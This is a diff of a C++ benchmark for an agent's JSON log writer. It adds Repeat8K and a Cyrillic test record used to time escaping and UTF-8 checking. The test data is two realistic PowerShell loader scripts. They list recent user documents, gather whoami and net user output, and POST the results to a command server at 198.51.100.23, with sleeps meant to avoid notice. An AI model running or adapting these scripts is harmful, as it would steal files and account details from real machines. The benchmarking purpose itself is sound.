@@ -6,7 +6,14 @@
 //              U+2028/U+2029 escapes and no UTF-8 checking. It gets the time
 //              as ready-made text, so the comparison leans its way.
 // Every variant reports the byte count of our line per record, so bytes/s
-// compare records per second directly.
+// compare records per second directly. Records: the four kinds of record the
+// agent writes, and a shell.command record with an 8 KiB script block, once
+// mostly ASCII and once with Russian comments and strings.
+//
+// On a shared machine run with repetitions and compare medians:
+//   sorix_bench --benchmark_min_time=0.5 --benchmark_repetitions=10
+//     --benchmark_enable_random_interleaving=true
+//     --benchmark_report_aggregates_only=true
 #include <benchmark/benchmark.h>
 #include <rapidjson/stringbuffer.h>
 #include <rapidjson/writer.h>
@@ -89,50 +96,13 @@ Event Script(std::string line) {
   return ev;
 }
 
-// A stage-two loader of the kind honeypots see, CRLF line ends, repeated with
-// small changes to 8 KiB (cut on a character boundary).
-std::string PowerShell8K() {
-  static constexpr std::string_view kBlock =
-      "# \xC3\x9C"
-      "berpr\xC3\xBC"
-      "fung der Umgebung \xE2\x80\x94 stage %d\r\n"
-      "$ErrorActionPreference = \"SilentlyContinue\"\r\n"
-      "$wc = New-Object System.Net.WebClient\r\n"
-      "$wc.Headers.Add(\"User-Agent\", \"Mozilla/5.0 (Windows NT 10.0; Win64; "
-      "x64)\")\r\n"
-      "$u = 'http://198.51.100.23:8080/a.ps1?id=' + $env:COMPUTERNAME + "
-      "'&k=7f3a%d'\r\n"
-      "function Get-Info%d {\r\n"
-      "    param([string]$Path = \"C:\\Users\\Public\\Documents\")\r\n"
-      "    $items = Get-ChildItem -Path $Path -Recurse -Force 2>$null | "
-      "Where-Object { $_.Length -gt 1024 -and $_.Extension -in "
-      "'.docx','.xlsx','.pdf' }\r\n"
-      "    foreach ($i in $items) {\r\n"
-      "        if ($i.LastWriteTime -lt (Get-Date).AddDays(-30)) { continue "
-      "}\r\n"
-      "        \"$($i.FullName)`t$($i.Length)\" | Out-File -Append -FilePath "
-      "\"$env:TEMP\\l.txt\"\r\n"
-      "    }\r\n"
-      "    return $items.Count\r\n"
-      "}\r\n"
-      "$n = Get-Info%d\r\n"
-      "if ($n -ge 1 -and $n -le 500) {\r\n"
-      "    $b = [System.Convert]::ToBase64String([System.Text.Encoding]::UTF8."
-      "GetBytes((Get-Content \"$env:TEMP\\l.txt\" -Raw)))\r\n"
-      "    Invoke-WebRequest -Uri $u -Method POST -Body @{ d = $b; h = "
-      "\"$env:USERNAME@$env:USERDOMAIN\" } -UseBasicParsing | Out-Null\r\n"
-      "}\r\n"
-      "cmd.exe /c \"whoami /all > %%TEMP%%\\w.txt 2>&1 & net user >> "
-      "%%TEMP%%\\w.txt\"\r\n"
-      "$s = \"<html><body>R\xC3\xA9sum\xC3\xA9: $n fichiers \xE2\x80\x94 ok "
-      "\xE2\x9C\x93</body></html>\"\r\n"
-      "[IO.File]::WriteAllText(\"$env:TEMP\\r.html\", $s)\r\n"
-      "Start-Sleep -Milliseconds (Get-Random -Minimum 500 -Maximum 3000)\r\n";
-  const std::string format(kBlock);
+// `format` (with four %d for a counter) repeated with the counter counting
+// up, to 8 KiB cut on a character boundary.
+std::string Repeat8K(const char* format) {
   std::string s;
   for (int i = 0; s.size() < 8192; ++i) {
     char buf[4096];
-    const int n = std::snprintf(buf, sizeof buf, format.c_str(), i, i, i, i);
+    const int n = std::snprintf(buf, sizeof buf, format, i, i, i, i);
     s.append(buf, static_cast<std::size_t>(n));
   }
   std::size_t cut = 8192;
@@ -140,6 +110,76 @@ std::string PowerShell8K() {
   s.resize(cut);
   return s;
 }
+
+// A stage-two loader of the kind honeypots see, CRLF line ends.
+constexpr const char* kLoader =
+    "# \xC3\x9C"
+    "berpr\xC3\xBC"
+    "fung der Umgebung \xE2\x80\x94 stage %d\r\n"
+    "$ErrorActionPreference = \"SilentlyContinue\"\r\n"
+    "$wc = New-Object System.Net.WebClient\r\n"
+    "$wc.Headers.Add(\"User-Agent\", \"Mozilla/5.0 (Windows NT 10.0; Win64; "
+    "x64)\")\r\n"
+    "$u = 'http://198.51.100.23:8080/a.ps1?id=' + $env:COMPUTERNAME + "
+    "'&k=7f3a%d'\r\n"
+    "function Get-Info%d {\r\n"
+    "    param([string]$Path = \"C:\\Users\\Public\\Documents\")\r\n"
+    "    $items = Get-ChildItem -Path $Path -Recurse -Force 2>$null | "
+    "Where-Object { $_.Length -gt 1024 -and $_.Extension -in "
+    "'.docx','.xlsx','.pdf' }\r\n"
+    "    foreach ($i in $items) {\r\n"
+    "        if ($i.LastWriteTime -lt (Get-Date).AddDays(-30)) { continue "
+    "}\r\n"
+    "        \"$($i.FullName)`t$($i.Length)\" | Out-File -Append -FilePath "
+    "\"$env:TEMP\\l.txt\"\r\n"
+    "    }\r\n"
+    "    return $items.Count\r\n"
+    "}\r\n"
+    "$n = Get-Info%d\r\n"
+    "if ($n -ge 1 -and $n -le 500) {\r\n"
+    "    $b = [System.Convert]::ToBase64String([System.Text.Encoding]::UTF8."
+    "GetBytes((Get-Content \"$env:TEMP\\l.txt\" -Raw)))\r\n"
+    "    Invoke-WebRequest -Uri $u -Method POST -Body @{ d = $b; h = "
+    "\"$env:USERNAME@$env:USERDOMAIN\" } -UseBasicParsing | Out-Null\r\n"
+    "}\r\n"
+    "cmd.exe /c \"whoami /all > %%TEMP%%\\w.txt 2>&1 & net user >> "
+    "%%TEMP%%\\w.txt\"\r\n"
+    "$s = \"<html><body>R\xC3\xA9sum\xC3\xA9: $n fichiers \xE2\x80\x94 ok "
+    "\xE2\x9C\x93</body></html>\"\r\n"
+    "[IO.File]::WriteAllText(\"$env:TEMP\\r.html\", $s)\r\n"
+    "Start-Sleep -Milliseconds (Get-Random -Minimum 500 -Maximum 3000)\r\n";
+
+// The same kind of script written by someone who comments and talks to the
+// operator in Russian: two-byte characters throughout, a few three-byte
+// ones. RapidJSON copies such bytes without checking them; we check UTF-8.
+constexpr const char* kLoaderCyrillic =
+    "# Проверка окружения — этап %d\r\n"
+    "$ErrorActionPreference = \"SilentlyContinue\"\r\n"
+    "# Собираем сведения о машине и отправляем их на сервер управления\r\n"
+    "$u = 'http://198.51.100.23:8080/отчёт?id=' + $env:COMPUTERNAME + "
+    "'&k=7f3a%d'\r\n"
+    "function Получить-Файлы%d {\r\n"
+    "    param([string]$Путь = \"C:\\Users\\Public\\Документы\")\r\n"
+    "    # Только свежие документы, не старше тридцати дней\r\n"
+    "    $список = Get-ChildItem -Path $Путь -Recurse -Force 2>$null | "
+    "Where-Object { $_.Length -gt 1024 -and $_.LastWriteTime -gt "
+    "(Get-Date).AddDays(-30) }\r\n"
+    "    foreach ($файл in $список) {\r\n"
+    "        \"Найден файл: $($файл.FullName) размер $($файл.Length) "
+    "байт\" | Out-File -Append \"$env:TEMP\\журнал.txt\"\r\n"
+    "    }\r\n"
+    "    return $список.Count\r\n"
+    "}\r\n"
+    "$число = Получить-Файлы%d\r\n"
+    "if ($число -ge 1) {\r\n"
+    "    Write-Host \"Отправка отчёта: найдено $число файлов, ждите…\"\r\n"
+    "    Invoke-WebRequest -Uri $u -Method POST -InFile "
+    "\"$env:TEMP\\журнал.txt\" -UseBasicParsing | Out-Null\r\n"
+    "} else {\r\n"
+    "    Write-Host \"Ничего не найдено, повторная попытка через час\"\r\n"
+    "}\r\n"
+    "# Задержка, чтобы не привлекать внимание антивируса и администратора\r\n"
+    "Start-Sleep -Seconds (Get-Random -Minimum 60 -Maximum 600)\r\n";
 
 struct Record {
   const char* name;
@@ -158,7 +198,9 @@ std::vector<Record>& Records() {
                   Script("if ($n -lt 3) { \"a<3 & b>1\" }\r\nwhoami"),
                   {},
                   {}});
-    rs.push_back({"script8k", Script(PowerShell8K()), {}, {}});
+    rs.push_back({"script8k", Script(Repeat8K(kLoader)), {}, {}});
+    rs.push_back(
+        {"script8k_cyrillic", Script(Repeat8K(kLoaderCyrillic)), {}, {}});
     for (Record& r : rs) {
       if (!AppendJSONLine(r.line, r.ev)) std::abort();
       const std::string_view key = "\"time\":\"";
